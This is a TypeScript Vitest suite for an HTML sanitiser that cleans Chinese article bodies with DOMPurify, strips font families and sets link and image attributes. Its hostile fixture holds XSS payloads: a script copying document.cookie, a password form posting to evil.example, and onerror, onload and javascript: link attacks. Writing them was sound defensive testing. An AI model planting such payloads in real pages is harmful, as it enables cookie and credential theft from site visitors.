import { afterAll, describe, expect, it, vi } from 'vitest'
import DOMPurify from 'dompurify'
import { testWindow } from './test-dom'
import { BOXED_PICTURE, cleanArticleBody, splitDeclarations, withoutFontFamily } from './article-body'

const window = testWindow()
afterAll(() => window.close())

/** The cleaned body parsed again, to look at what a browser would build from it. */
function drawn(html: string, options?: Parameters<typeof cleanArticleBody>[2]) {
  const out = cleanArticleBody(html, window, options)
  const doc = new window.DOMParser().parseFromString(`<body>${out}</body>`, 'text/html')
  return { out, doc }
}

const hostileBody = [
  '<p>正文第一段</p>',
  '<script>window.stolen = document.cookie</script>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<form action="https://evil.example/collect"><input name="password"><button>提交</button></form>',
  '<img src="/static/a.png" onerror="alert(1)">',
  '<a href="javascript:alert(1)">点我</a>',
  '<a href=" JaVaScRiPt:alert(2)">再点</a>',
  '<svg onload="alert(3)"><circle r="4"></circle></svg>',
  '<style>body { display: none }</style>',
  '<p style="font-family: 宋体; color: #c00" onclick="alert(4)">第二段</p>',
  '<div id="loginForm" class="van-overlay" data-x="1">第三段</div>',
].join('')

describe('cleanArticleBody on a hostile body', () => {
  const { out, doc } = drawn(hostileBody)

  it.each([
    ['script', 'script'],
    ['iframe', 'iframe'],
    ['form and its fields', 'form, input, button'],
    ['svg', 'svg'],
    ['style sheet', 'style'],
  ])('removes the %s', (_name, selector) => {
    expect(doc.querySelectorAll(selector)).toHaveLength(0)
  })

  it('keeps no event attribute, script address, identifier, class or data attribute', () => {
    const attributes = Array.from(doc.body.querySelectorAll('*')).flatMap((el) => Array.from(el.attributes).map((a) => `${a.name}=${a.value}`))
    expect(attributes.filter((a) => /^on/i.test(a))).toEqual([])
    expect(attributes.filter((a) => /javascript:/i.test(a))).toEqual([])
    // the page's own class of a picture without a size is the only one
    expect(attributes.filter((a) => /^(id|class|data-)/.test(a) && a !== `class=${BOXED_PICTURE}`)).toEqual([])
    expect(out).not.toContain('stolen')
    expect(out).not.toContain('display: none')
  })

  it('keeps the text, the picture and the colour, without the font family', () => {
    expect(doc.body.textContent).toContain('正文第一段')
    expect(doc.body.textContent).toContain('第二段')
    expect(doc.body.textContent).toContain('第三段')
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('/static/a.png')
    const second = Array.from(doc.querySelectorAll('p')).find((p) => p.textContent === '第二段')
    expect(second?.getAttribute('style')).toBe('color: #c00')
  })

  it('leaves the links without an address, and the text of the links', () => {
    const links = Array.from(doc.querySelectorAll('a'))
    expect(links.map((a) => a.textContent)).toEqual(['点我', '再点'])
    expect(links.map((a) => a.getAttribute('href'))).toEqual([null, null])
  })
})

describe('font families', () => {
  it.each([
    ['lower case', '<p style="font-family: 微软雅黑, sans-serif; font-size: 16px">a</p>', 'font-size: 16px'],
    ['capitals', '<p style="FONT-FAMILY: 宋体; text-indent: 2em;">a</p>', 'text-indent: 2em'],
    ['the only declaration', '<p style="Font-Family:楷体">a</p>', null],
    ['quoted names with a semicolon inside', `<p style="font-family: 'A;B', &quot;Microsoft YaHei&quot;; color: red">a</p>`, 'color: red'],
    ['an escaped property name', '<p style="font\\-family: 宋体; color: red">a</p>', 'color: red'],
  ])('removes it when written in %s', (_case, html, style) => {
    const p = drawn(html).doc.querySelector('p')
    expect(p?.getAttribute('style')).toBe(style)
  })

  it('removes the face of a font element, keeping its colour', () => {
    const font = drawn('<font face="楷体" color="#666666">供稿</font>').doc.querySelector('font')
    expect(font?.hasAttribute('face')).toBe(false)
    expect(font?.getAttribute('color')).toBe('#666666')
  })

  it('keeps them for a body shown as received', () => {
    const html = '<p style="font-family: 宋体; color: red"><font face="楷体">a</font></p>'
    const { doc } = drawn(html, { keepFonts: true })
    expect(doc.querySelector('p')?.getAttribute('style')).toBe('font-family: 宋体; color: red')
    expect(doc.querySelector('font')?.getAttribute('face')).toBe('楷体')
  })

  it('leaves the words "font-family" in the text alone', () => {
    expect(drawn('<p>CSS 的 font-family 属性</p>').doc.body.textContent).toBe('CSS 的 font-family 属性')
  })
})

describe('pictures and links', () => {
  it.each([
    [{}, 'lazy'],
    [{ lazyImages: false }, 'eager'],
  ])('with %o pictures load %s', (options, loading) => {
    const img = drawn('<p><img src="/static/b.png" alt="现场"></p>', options).doc.querySelector('img')
    expect(img?.getAttribute('loading')).toBe(loading)
    expect(img?.getAttribute('alt')).toBe('现场')
  })

  it.each([
    ['no size', '<img src="/static/b.png" alt="">', BOXED_PICTURE],
    ['its own size', '<img src="/static/b.png" width="750" height="420" alt="">', null],
    ['half a size', '<img src="/static/b.png" width="750" alt="">', BOXED_PICTURE],
    ['a size that is no number', '<img src="/static/b.png" width="auto" height="x" alt="">', BOXED_PICTURE],
  ])('a picture with %s keeps its place: class %s', (_label, html, boxed) => {
    const img = drawn(`<p>${html}</p>`).doc.querySelector('img')
    expect(img?.getAttribute('class')).toBe(boxed)
  })

  it('opens links outside the app, without handing it over', () => {
    const a = drawn('<a href="https://example.com/news">原文</a>').doc.querySelector('a')
    expect(a?.getAttribute('href')).toBe('https://example.com/news')
    expect(a?.getAttribute('target')).toBe('_blank')
    expect(a?.getAttribute('rel')).toBe('noopener noreferrer')
  })
})

describe('sources', () => {
  it('takes a DOMPurify instance as well as a window', () => {
    expect(cleanArticleBody('<b onclick="x()">粗体</b>', DOMPurify(window))).toBe('<b>粗体</b>')
  })

  it('draws nothing without a DOM, and says so', () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined)
    expect(cleanArticleBody('<p>正文</p>', null)).toBe('')
    expect(warn).toHaveBeenCalled()
    warn.mockRestore()
  })
})

describe('splitDeclarations', () => {
  it.each([
    ['a: 1; b: 2;', ['a: 1', 'b: 2']],
    ['background: url("x;y.png"); color: red', ['background: url("x;y.png")', 'color: red']],
    ["content: 'a;b'", ["content: 'a;b'"]],
    ['a: url(x;y)', ['a: url(x;y)']],
    [' ; ;', []],
  ])('splits %j', (css, expected) => {
    expect(splitDeclarations(css)).toEqual(expected)
  })

  it('withoutFontFamily keeps the order of the others', () => {
    expect(withoutFontFamily('color: red; font-family: x; margin: 0')).toBe('color: red; margin: 0')
  })
})
